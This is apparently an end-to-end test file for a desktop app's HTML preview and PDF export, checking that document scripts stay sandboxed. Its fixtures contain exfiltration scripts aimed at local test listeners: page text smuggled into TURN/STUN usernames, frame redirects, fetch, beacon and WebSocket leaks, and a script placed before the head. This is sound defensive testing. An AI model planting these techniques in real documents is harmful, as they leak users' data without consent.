// Previewed HTML against the running application: a document's script that tries to reach a peer of
// its own (a TURN or STUN server on this machine), to move its frame to another address, or, with the
// preview server's port taken, to run outside the content policy, sends nothing anywhere; and the PDF
// export prints what the document's own script drew, with the same isolation.
import '../support/temp-user-data';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import net from 'node:net';
import path from 'node:path';
import type { Browser, Page } from 'playwright-core';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { collectFramePosts, openAnswerPage, openFileCard } from '../support/answer-page';
import { startFakeModelServer, type FakeModelServer } from '../support/fake-model-server';
import { listenForPeers, listenForRequests, ownAddresses, peerServerUrls, type PeerListener } from '../support/peer-listener';
import {
  browserPath,
  configureAnthropicModel,
  ensurePageBuilt,
  launchBrowser,
  makeAppFolders,
  startCore,
  stopCore,
  waitUntil,
  type AppFolders,
  type CoreRun,
} from '../support/app-harness';

/**
 * A report whose script puts its own text and its inlined picture into the user names of TURN and STUN
 * servers at the given listeners, waits until the connection has gathered what it can, and tells the page.
 */
function peerReport(listeners: PeerListener[], padding = ''): string {
  const servers = listeners.flatMap(peerServerUrls);
  return `<!doctype html><html><head><title>报告</title></head><body>
<h1>季度报告</h1><img id="logo" src="logo.png" alt="logo">
<script>
(async () => {
  const logo = document.getElementById('logo');
  if (!logo.complete) await new Promise((resolve) => { logo.onload = logo.onerror = resolve; });
  const secret = ('leak-' + document.body.innerText.slice(0, 40) + logo.getAttribute('src').slice(0, 200)).replace(/[^\\w-]/g, '_');
  let outcome;
  try {
    const connection = new RTCPeerConnection({ iceServers: [{ urls: ${JSON.stringify(servers)}, username: secret, credential: secret }] });
    connection.createDataChannel(secret);
    const gathered = new Promise((resolve) => {
      connection.onicegatheringstatechange = () => { if (connection.iceGatheringState === 'complete') resolve(); };
    });
    await connection.setLocalDescription(await connection.createOffer());
    await gathered;
    outcome = 'gathered';
  } catch (error) {
    outcome = 'refused: ' + error;
  }
  window.top.postMessage({ probe: 'peer', outcome }, '*');
})();
</script>${padding}</body></html>`;
}

async function framePost(page: Page, probe: string): Promise<Record<string, unknown>> {
  let found: Record<string, unknown> | undefined;
  await waitUntil(
    async () => {
      const posts = await page.evaluate(() => (window as unknown as { __framePosts: { data: Record<string, unknown> }[] }).__framePosts);
      found = posts.map((post) => post.data).find((data) => data?.probe === probe);
      return Boolean(found);
    },
    `the report's "${probe}" message`,
    90_000,
  );
  return found!;
}

/** Whether the page's console says a frame's address was refused by a content policy. */
const refusedFraming = (lines: string[]) => lines.some((line) => /violates the following Content Security Policy directive: "frame-src/.test(line));

describe.skipIf(!browserPath)('previewed documents shut in their frame', () => {
  let server: FakeModelServer;
  let browser: Browser;
  let folders: AppFolders;
  let core: CoreRun;
  let pdfTarget: string;

  beforeAll(async () => {
    ensurePageBuilt();
    server = await startFakeModelServer();
    browser = await launchBrowser();
    folders = makeAppFolders('quorel-preview-isolation-');
    configureAnthropicModel(folders.userData, server.baseUrl('anthropic'), 'sk-e2e-preview-isolation');
    const bin = path.join(folders.base, 'bin');
    fs.mkdirSync(bin);
    pdfTarget = path.join(folders.base, 'exported.pdf');
    // The save dialog answers with the path the test chose.
    fs.writeFileSync(path.join(bin, 'zenity'), `#!/bin/sh\necho "${pdfTarget}"\n`, { mode: 0o755 });
    fs.writeFileSync(path.join(bin, 'docker'), '#!/bin/sh\nexit 1\n', { mode: 0o755 });
    fs.writeFileSync(path.join(folders.work, 'logo.png'), await sharp({ create: { width: 120, height: 80, channels: 3, background: { r: 43, g: 92, b: 138 } } }).png().toBuffer());
    core = startCore(folders, { PATH: `${bin}:${process.env.PATH}`, DISPLAY: ':99', DOCKER_PATH: path.join(bin, 'docker'), ONLYOFFICE_AUTOSTART: '0' });
  }, 120_000);

  afterAll(async () => {
    if (core) await stopCore(core);
    await browser?.close();
    await server?.close();
    folders?.remove();
  });

  const openReport = async (name: string, content: string): Promise<Page> => {
    const file = path.join(folders.work, name);
    fs.writeFileSync(file, content);
    const page = await openAnswerPage(browser, core, server, { language: 'zh', colorScheme: 'light', cwd: folders.work, answer: `已生成报告：${file}` });
    await collectFramePosts(page);
    return page;
  };

  /** "下载PDF" of the file's preview: the text of the PDF saved. */
  const exportedText = async (page: Page, name: string): Promise<string> => {
    fs.rmSync(pdfTarget, { force: true });
    await openFileCard(page, name);
    await page.getByRole('button', { name: '更多操作' }).click();
    await page.getByRole('menuitem', { name: '下载PDF' }).click();
    await waitUntil(() => fs.existsSync(pdfTarget) && fs.statSync(pdfTarget).size > 0, 'exported PDF', 60_000);
    return execFileSync('pdftotext', [pdfTarget, '-']).toString();
  };

  it.each([
    { kind: 'an HTML text the page holds', name: 'peer.html', padding: 0 },
    // Past the size the page is sent as text: the core serves the file from disk.
    { kind: 'a large HTML file served from disk', name: 'peer-large.html', padding: 26 * 1024 * 1024 },
  ])('lets no peer connection of $kind reach a TURN or STUN server on this machine', async ({ name, padding }) => {
    const listeners = await Promise.all(['127.0.0.1', ...ownAddresses()].map(listenForPeers));
    const page = await openReport(name, peerReport(listeners, padding ? `<!-- ${'x'.repeat(padding)} -->` : ''));
    try {
      await openFileCard(page, name);
      const post = await framePost(page, 'peer');
      expect(post.outcome).toBeDefined();
      expect(listeners.flatMap((listener) => listener.heard.map((line) => `${listener.address}: ${line.slice(0, 120)}`))).toEqual([]);
    } finally {
      await page.close();
      await Promise.all(listeners.map((listener) => listener.close()));
    }
  }, 180_000);

  // Each script moves its frame to `to`, an address that carries the inlined picture.
  it.each([
    { how: 'assigns its location', script: 'location = to;' },
    { how: 'adds a meta refresh', script: "const meta = document.createElement('meta'); meta.httpEquiv = 'refresh'; meta.content = '0;url=' + to; document.head.appendChild(meta);" },
    { how: 'clicks a link of its own', script: "const link = document.createElement('a'); link.href = to; document.body.appendChild(link); link.click();" },
  ])('keeps a preview in its own document when its script $how', async ({ how, script }) => {
    const collector = await listenForRequests();
    const lines: string[] = [];
    const name = `move-${how.split(' ')[0]}.html`;
    const report = `<!doctype html><html><head><title>报告</title></head><body><h1>季度报告</h1><img id="logo" src="logo.png" alt="logo">
<script>
(async () => {
  const logo = document.getElementById('logo');
  if (!logo.complete) await new Promise((resolve) => { logo.onload = logo.onerror = resolve; });
  if (!logo.getAttribute('src').startsWith('data:')) return;
  const to = ${JSON.stringify(`${collector.url}/moved?picture=`)} + encodeURIComponent(logo.getAttribute('src').slice(0, 64));
  ${script}
})();
</script></body></html>`;
    const page = await openReport(name, report);
    page.on('console', (message) => lines.push(message.text()));
    try {
      await openFileCard(page, name);
      await waitUntil(() => collector.heard.length > 0 || refusedFraming(lines), 'the move to be refused or to arrive', 60_000);
      expect(collector.heard).toEqual([]);
    } finally {
      await page.close();
      await collector.close();
    }
  }, 120_000);

  it('prints into the PDF what the report\'s own script drew, while what the script sends reaches no one', async () => {
    const collector = await listenForRequests();
    const peer = await listenForPeers('127.0.0.1');
    const report = `<!doctype html><html><head><title>图表报告</title></head><body><h1>图表报告</h1><div id="chart"></div>
<script>
document.getElementById('chart').textContent = '脚本绘制：收入 1,200 万元';
const leak = ${JSON.stringify(collector.url)};
fetch(leak + '/fetch', { method: 'POST', body: document.body.innerText, mode: 'no-cors' }).catch(() => {});
new Image().src = leak + '/image';
try { new WebSocket(leak.replace('http', 'ws') + '/socket'); } catch (error) {}
try { navigator.sendBeacon(leak + '/beacon', 'x'); } catch (error) {}
try {
  const connection = new RTCPeerConnection({ iceServers: [{ urls: ${JSON.stringify(peerServerUrls(peer))}, username: 'printed', credential: 'printed' }] });
  connection.createDataChannel('printed');
  connection.createOffer().then((offer) => connection.setLocalDescription(offer));
} catch (error) {}
</script></body></html>`;
    const page = await openReport('drawn.html', report);
    try {
      const text = await exportedText(page, 'drawn.html');
      expect(text).toContain('图表报告');
      expect(text).toContain('脚本绘制：收入 1,200 万元');
      expect([...collector.heard, ...peer.heard]).toEqual([]);
    } finally {
      await page.close();
      await collector.close();
      await peer.close();
    }
  }, 120_000);

  it('prints the chart the charting script draws, its picture inlined, as the preview shows them', async () => {
    // The chart as the agent writes one: the charting script named from the web, the chart drawn at once.
    const report = `<!doctype html><html><head><title>收入图表</title><script src="https://cdn.jsdelivr.net/npm/echarts@5/dist/echarts.min.js"></script></head>
<body><h1>收入图表</h1><img id="logo" src="logo.png" alt="logo"><div id="chart" style="width:600px;height:320px"></div>
<script>
const chart = echarts.init(document.getElementById('chart'), null, { renderer: 'svg' });
chart.setOption({ title: { text: '季度收入走势' }, xAxis: { type: 'category', data: ['一月份', '二月份', '三月份'] }, yAxis: { type: 'value' },
  series: [{ type: 'bar', data: [1200, 980, 1430], label: { show: true, position: 'top', valueAnimation: true } }] });
</script></body></html>`;
    const page = await openReport('chart.html', report);
    try {
      const text = await exportedText(page, 'chart.html');
      expect(text).toContain('季度收入走势');
      expect(text).toContain('二月份');
      // The bars stand at their full height: their labels read the values, not a step of their growth.
      expect(text.split(/\s+/)).toEqual(expect.arrayContaining(['1200', '980', '1430']));
      // The picture beside the report is in the PDF.
      expect(execFileSync('pdfimages', ['-list', pdfTarget]).toString().trim().split('\n').length).toBeGreaterThan(2);
    } finally {
      await page.close();
    }
  }, 120_000);
});

describe.skipIf(!browserPath)('previewed documents with the preview server\'s port held by another process', () => {
  let server: FakeModelServer;
  let browser: Browser;
  let folders: AppFolders;
  let core: CoreRun;
  let holder: net.Server;

  beforeAll(async () => {
    ensurePageBuilt();
    server = await startFakeModelServer();
    browser = await launchBrowser();
    folders = makeAppFolders('quorel-preview-fallback-');
    configureAnthropicModel(folders.userData, server.baseUrl('anthropic'), 'sk-e2e-preview-fallback');
    holder = net.createServer((socket) => socket.destroy());
    await new Promise<void>((resolve) => holder.listen(0, '127.0.0.1', resolve));
    const held = (holder.address() as net.AddressInfo).port;
    core = startCore(folders, { QUOREL_NAV_PORT: String(held), ONLYOFFICE_AUTOSTART: '0' });
    await waitUntil(() => core.output().includes(`Port ${held} already in use`), 'the core to find its preview port taken', 60_000);
  }, 120_000);

  afterAll(async () => {
    if (core) await stopCore(core);
    await browser?.close();
    await server?.close();
    await new Promise((resolve) => holder?.close(resolve));
    folders?.remove();
  });

  it('shows the page-made document under the preview\'s content policy from its first byte', async () => {
    const collector = await listenForRequests();
    // A script before the head, a head inside a comment, then what a document may name from outside.
    const report = `<script src="${collector.url}/before-head.js"></script><!-- <head> --><!doctype html><html><head><title>报告</title>
<link rel="stylesheet" href="${collector.url}/style.css"></head><body><h1>季度报告</h1>
<img src="${collector.url}/picture.png" alt="remote"><script src="${collector.url}/in-body.js"></script>
<meta http-equiv="refresh" content="0;url=${collector.url}/refresh"><a href="${collector.url}/link">link</a></body></html>`;
    const file = path.join(folders.work, 'fallback.html');
    fs.writeFileSync(file, report);
    const page = await openAnswerPage(browser, core, server, { language: 'zh', colorScheme: 'light', cwd: folders.work, answer: `已生成报告：${file}` });
    try {
      await openFileCard(page, 'fallback.html');
      const frame = page.locator('[data-testid="html-preview-frame"]');
      await expect.poll(() => frame.getAttribute('data-processing'), { timeout: 30_000 }).toBe('false');
      expect(await frame.getAttribute('src')).toMatch(/^blob:/);
      // The document is shown, every part of it loaded or refused (its load event has passed).
      await waitUntil(
        async () => {
          if (collector.heard.length > 0) return true;
          for (const candidate of page.frames()) {
            const state = await candidate
              .evaluate(() => (document.querySelector('h1')?.textContent === '季度报告' ? document.readyState : ''))
              .catch(() => '');
            if (state === 'complete') return true;
          }
          return false;
        },
        'the page-made document to load',
        60_000,
      );
      expect(collector.heard).toEqual([]);
    } finally {
      await page.close();
      await collector.close();
    }
  }, 120_000);
});
